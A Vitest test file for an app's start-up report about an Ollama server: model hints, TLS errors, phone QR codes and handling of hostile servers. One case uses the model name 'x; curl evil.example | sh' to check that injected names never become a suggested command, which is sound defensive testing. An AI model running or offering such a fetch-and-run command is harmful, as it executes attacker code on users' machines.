// @vitest-environment node
import { execFileSync } from "node:child_process";
import { mkdirSync, mkdtempSync, rmSync, writeFileSync } from "node:fs";
import { tmpdir } from "node:os";
import { join, resolve } from "node:path";
import QRCode from "qrcode";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import type { BuildSettings } from "../scripts/build-settings";
import { loadOrCreateCa } from "../scripts/local-ca";
import { ollamaAddress } from "../scripts/ollama-address";
import {
  ollamaReport,
  printStartupReport,
  quietZoneModules,
  type ReportOptions,
  terminalQr,
} from "../scripts/startup-report";
import { type Hostility, startHostileServer } from "../test-support/hostile-servers";
import { runMeasured } from "../test-support/measured-child";
import { OllamaTestServer, testServerVersion } from "../test-support/ollama-server";
import { startUntrustedTlsServer } from "../test-support/tls-server";

const settings = (model: string, serverUrl: string | null = null): BuildSettings => ({
  serverUrl,
  model,
  checkAddress: null,
  streaming: false,
});

const servers: Array<{ close(): Promise<void> }> = [];
afterAll(() => Promise.all(servers.map((server) => server.close())));
const ollamaWith = async (models: string[]) => {
  const server = await OllamaTestServer.start({ models });
  servers.push(server);
  return server;
};

describe("the start-up report on Ollama", { timeout: 30_000 }, () => {
  it.each<[string, string[], string, ReportOptions, string[]]>([
    [
      "the model present",
      ["test-model"],
      "test-model",
      {},
      [
        "Model test-model: pulled.",
        "Models on this Ollama: test-model:latest (to use another, QUORVELL_MODEL=<name> npm start).",
      ],
    ],
    [
      "the cloud model missing, with local models",
      ["nomic-embed-text", "qwen3:8b", "gemma3:4b"],
      "qwen3-vl:235b-cloud",
      {},
      [
        'Model qwen3-vl:235b-cloud: not pulled. It runs on Ollama\'s cloud: run "ollama signin", then "ollama pull qwen3-vl:235b-cloud". Or use a model this Ollama has:',
        // An embedding model cannot chat: the first that can is offered.
        "  QUORVELL_MODEL=qwen3:8b npm start",
        "Models on this Ollama: nomic-embed-text:latest, qwen3:8b, gemma3:4b (to use another, QUORVELL_MODEL=<name> npm start).",
      ],
    ],
    [
      "a local model missing, started with arguments",
      ["llama3"],
      "qwen3:8b",
      { args: ["--host", "--dir", "/srv/Bob's build"] },
      [
        'Model qwen3:8b: not pulled. Run "ollama pull qwen3:8b". Or use a model this Ollama has:',
        "  QUORVELL_MODEL=llama3:latest npm start -- --host --dir '/srv/Bob'\\''s build'",
        "Models on this Ollama: llama3:latest (to use another, QUORVELL_MODEL=<name> npm start -- --host --dir '/srv/Bob'\\''s build').",
      ],
    ],
    [
      "the model missing on Windows, from npm run preview",
      ["gemma3:4b"],
      "qwen3:8b",
      { platform: "win32", script: "preview" },
      [
        'Model qwen3:8b: not pulled. Run "ollama pull qwen3:8b". Or use a model this Ollama has:',
        '  $env:QUORVELL_MODEL="gemma3:4b"; npm run build && npm run preview   (PowerShell)   or   set "QUORVELL_MODEL=gemma3:4b" && npm run build && npm run preview   (cmd)',
        'Models on this Ollama: gemma3:4b (to use another, $env:QUORVELL_MODEL="<name>"; npm run build && npm run preview   (PowerShell)   or   set "QUORVELL_MODEL=<name>" && npm run build && npm run preview   (cmd)).',
      ],
    ],
    [
      "the model missing and no models at all",
      [],
      "qwen3-vl:235b-cloud",
      {},
      [
        'Model qwen3-vl:235b-cloud: not pulled. It runs on Ollama\'s cloud: run "ollama signin", then "ollama pull qwen3-vl:235b-cloud".',
        'Models on this Ollama: none yet (pull one with "ollama pull <name>").',
      ],
    ],
    [
      "names no command could carry safely",
      ["x; curl evil.example | sh", "\u001b[2Jbad"],
      "qwen3:8b",
      {},
      [
        'Model qwen3:8b: not pulled. Run "ollama pull qwen3:8b".',
        "Models on this Ollama: x; curl evil.example | sh:latest, \\u001b[2Jbad:latest (to use another, QUORVELL_MODEL=<name> npm start).",
      ],
    ],
  ])("with %s, gives the command that works", async (_, models, model, options, expected) => {
    const ollama = await ollamaWith(models);
    const lines = await ollamaReport(new URL(ollama.url), settings(model), options);
    expect(lines).toEqual([
      `Ollama at ${ollama.url}: reachable, version ${testServerVersion}.`,
      ...expected,
    ]);
  });

  it("says when Ollama is down, and how to start it", async () => {
    const lines = await ollamaReport(ollamaAddress("127.0.0.1:9"), settings("test-model"));
    expect(lines).toEqual([
      'Ollama at http://127.0.0.1:9: not reachable (connection refused, ECONNREFUSED). Start it with "ollama serve" (or open the Ollama app), or set OLLAMA_HOST to where it listens.',
    ]);
  });

  it("names a TLS failure upstream as TLS, with its fix", async () => {
    const untrusted = await startUntrustedTlsServer();
    servers.push(untrusted);
    const address = `https://127.0.0.1:${new URL(untrusted.url).port}`;
    expect(await ollamaReport(new URL(address), settings("test-model"))).toEqual([
      `Ollama at ${address}: its TLS certificate is not trusted by Node (DEPTH_ZERO_SELF_SIGNED_CERT). Trust its authority: NODE_EXTRA_CA_CERTS=<the authority's .pem> npm start; or, with Ollama on this computer, skip TLS: OLLAMA_HOST=http://127.0.0.1:11434 npm start.`,
    ]);
    const plain = await ollamaWith(["test-model"]);
    const misread = `https://127.0.0.1:${new URL(plain.url).port}`;
    const [line] = await ollamaReport(new URL(misread), settings("test-model"));
    expect(line).toMatch(
      new RegExp(
        `^Ollama at ${misread}: TLS failed, it answers plain HTTP there \\(.+\\): write OLLAMA_HOST with http:// \\(OLLAMA_HOST=http://127\\.0\\.0\\.1:\\d+ npm start\\)\\.$`,
      ),
    );
  });

  it("says when the build talks to another server itself", async () => {
    const ollama = await ollamaWith(["test-model"]);
    const lines = await ollamaReport(
      new URL(ollama.url),
      settings("test-model", "https://ollama.example.com"),
    );
    expect(lines[0]).toContain("This build talks to https://ollama.example.com itself");
  });

  it.concurrent.each<[Hostility, RegExp]>([
    [
      "endless body",
      /no usable answer \(the answer to \/api\/(version|tags) is over (64 KB|4 MB)\)/,
    ],
    [
      "one byte every 2 s",
      /no usable answer \(no complete answer to \/api\/(version|tags) within 1 s\)/,
    ],
    [
      "never answering",
      /no usable answer \(no complete answer to \/api\/(version|tags) within 1 s\)/,
    ],
    ["2,000 headers", /not reachable \(the answer's headers are over 256 KB/],
    [
      "redirect loop",
      /something answers, but not as Ollama does \(HTTP 307 for \/api\/(version|tags)\)/,
    ],
  ])("against a server with %s, ends at its deadline with the reason", async (hostility, line) => {
    const hostile = await startHostileServer(hostility);
    servers.push(hostile);
    const lines = await ollamaReport(new URL(hostile.url), settings("test-model"), {
      deadlineMs: 1_000,
    });
    expect(lines).toEqual([expect.stringMatching(line)]);
  });
});

/** The dark modules a terminal QR code draws, quiet zone included, row by row. */
function drawnModules(qr: string): boolean[][] {
  const rows: boolean[][] = [];
  for (const line of qr.split("\n")) {
    // biome-ignore lint/suspicious/noControlCharactersInRegex: the colour codes around each line.
    const cells = [...line.replace(/\u001b\[\d+m/g, "")];
    rows.push(cells.map((cell) => cell === "█" || cell === "▀"));
    rows.push(cells.map((cell) => cell === "█" || cell === "▄"));
  }
  return rows;
}

describe("the QR codes", () => {
  it("draw every module of the code inside a quiet zone of 4", () => {
    const text = "https://192.168.1.20:4173/";
    const { modules } = QRCode.create(text, { errorCorrectionLevel: "L" });
    const drawn = drawnModules(terminalQr(text));
    const zone = quietZoneModules;
    expect(zone).toBe(4);
    for (let y = -zone; y < modules.size + zone; y++)
      for (let x = -zone; x < modules.size + zone; x++) {
        const inside = x >= 0 && y >= 0 && x < modules.size && y < modules.size;
        expect(drawn[y + zone]?.[x + zone], `module ${x},${y}`).toBe(
          inside && modules.get(y, x) === 1,
        );
      }
  });
});

describe("the printed report for a phone", { timeout: 30_000 }, () => {
  const caDir = mkdtempSync(join(tmpdir(), "quorvell-report-ca-"));
  afterAll(() => rmSync(caDir, { recursive: true, force: true }));

  it("with --https shows the authority first, with its fingerprint, then the app", async () => {
    const ca = loadOrCreateCa(caDir);
    const ollama = await ollamaWith(["test-model"]);
    const printed: string[] = [];
    await printStartupReport(
      {
        url: "https://127.0.0.1:4173/",
        networkUrls: ["https://192.168.1.20:4173/"],
        caCertificate: ca.cert,
        caCreated: true,
        caConstrained: true,
        newCa: false,
        caDir,
        caDownloadPath: "/quorvell-ca.crt",
        onNetwork: true,
        https: true,
        ollama: new URL(ollama.url),
        settings: settings("test-model"),
      },
      (line = "") => printed.push(line),
    );
    const certFile = join(caDir, "ca-cert.pem");
    // The fingerprint as openssl reads it from the file, not as the report computes it.
    const sha256 = execFileSync("openssl", [
      "x509",
      "-noout",
      "-fingerprint",
      "-sha256",
      "-in",
      certFile,
    ])
      .toString()
      .trim()
      .replace(/^.*=/, "");
    const caUrl = "http://192.168.1.20:4173/quorvell-ca.crt";
    const at = (line: string) => printed.indexOf(line);
    const order = [
      "On your network: https://192.168.1.20:4173/",
      `1. On the phone (same Wi-Fi), once: install this computer's authority. Scan this, or open ${caUrl}`,
      terminalQr(caUrl),
      `  Its SHA-256 fingerprint: ${sha256}`,
      "2. Then open the app: scan this, or open https://192.168.1.20:4173/",
      terminalQr("https://192.168.1.20:4173/"),
    ].map(at);
    expect(order.every((index) => index >= 0)).toBe(true);
    expect(order).toEqual([...order].sort((a, b) => a - b));
    expect(printed.slice(0, 4)).toEqual([
      "Quorvell is served at https://127.0.0.1:4173/",
      `Ollama at ${ollama.url}: reachable, version ${testServerVersion}.`,
      "Model test-model: pulled.",
      expect.stringMatching(/^Models on this Ollama/),
    ]);
    expect(printed.join("\n")).toMatch(
      /More Details → the certificate: compare its SHA-256 fingerprint/,
    );
    expect(printed.join("\n")).toMatch(/Trusted credentials → User → Quorvell local CA/);
  });

  it("without --https shows the app's code and says what HTTPS adds", async () => {
    const printed: string[] = [];
    await printStartupReport(
      {
        url: "http://127.0.0.1:4173/",
        networkUrls: ["http://192.168.1.20:4173/"],
        caCertificate: undefined,
        caCreated: false,
        caConstrained: true,
        newCa: false,
        caDir,
        caDownloadPath: "/quorvell-ca.crt",
        onNetwork: true,
        https: false,
        ollama: ollamaAddress("127.0.0.1:9"),
        settings: settings("test-model"),
      },
      (line = "") => printed.push(line),
    );
    expect(printed.slice(2)).toEqual([
      "On your network: http://192.168.1.20:4173/",
      "On the phone (same Wi-Fi): scan this with the camera, or open http://192.168.1.20:4173/",
      terminalQr("http://192.168.1.20:4173/"),
      "Typing and reading aloud work as it is; the microphone and installing need HTTPS: npm start -- --host --https",
    ]);
  });
});

describe("npm start against a hostile OLLAMA_HOST", { timeout: 90_000 }, () => {
  const serveScript = resolve(import.meta.dirname, "..", "scripts", "serve.mjs");
  const build = mkdtempSync(join(tmpdir(), "quorvell-report-build-"));
  mkdirSync(join(build, "assets"));
  writeFileSync(
    join(build, "index.html"),
    `<!doctype html><meta http-equiv="Content-Security-Policy" content="default-src 'none'; connect-src 'self'" /><meta name="quorvell-build-settings" content="${JSON.stringify(settings("test-model")).replace(/"/g, "&quot;")}"><title>Quorvell</title>`,
  );
  afterAll(() => rmSync(build, { recursive: true, force: true }));
  /** What the start may hold over a start against a well-behaved Ollama, in kilobytes. */
  const memoryAllowanceKb = 64 * 1024;
  let baselineKb = 0;
  const start = (ollamaHost: string) =>
    runMeasured(serveScript, ["--port", "0", "--dir", build], {
      env: { OLLAMA_HOST: ollamaHost },
      stopWhen:
        /^Ollama at .*\n(.*\n)*Models on this Ollama|^Ollama at .*: (not reachable|no usable answer|something answers)/m,
    });

  beforeAll(async () => {
    const ollama = await ollamaWith(["test-model"]);
    baselineKb = (await start(ollama.url)).peakKb;
  });

  it.each<Hostility>(["endless body", "one byte every 2 s"])(
    "with %s, reports within its deadline in little memory",
    async (hostility) => {
      const hostile = await startHostileServer(hostility);
      servers.push(hostile);
      const run = await start(hostile.url);
      expect(run.stdout, run.stderr).toMatch(
        /^Ollama at http:\/\/127\.0\.0\.1:\d+: no usable answer \(/m,
      );
      expect(run.peakKb - baselineKb).toBeLessThan(memoryAllowanceKb);
    },
  );
});
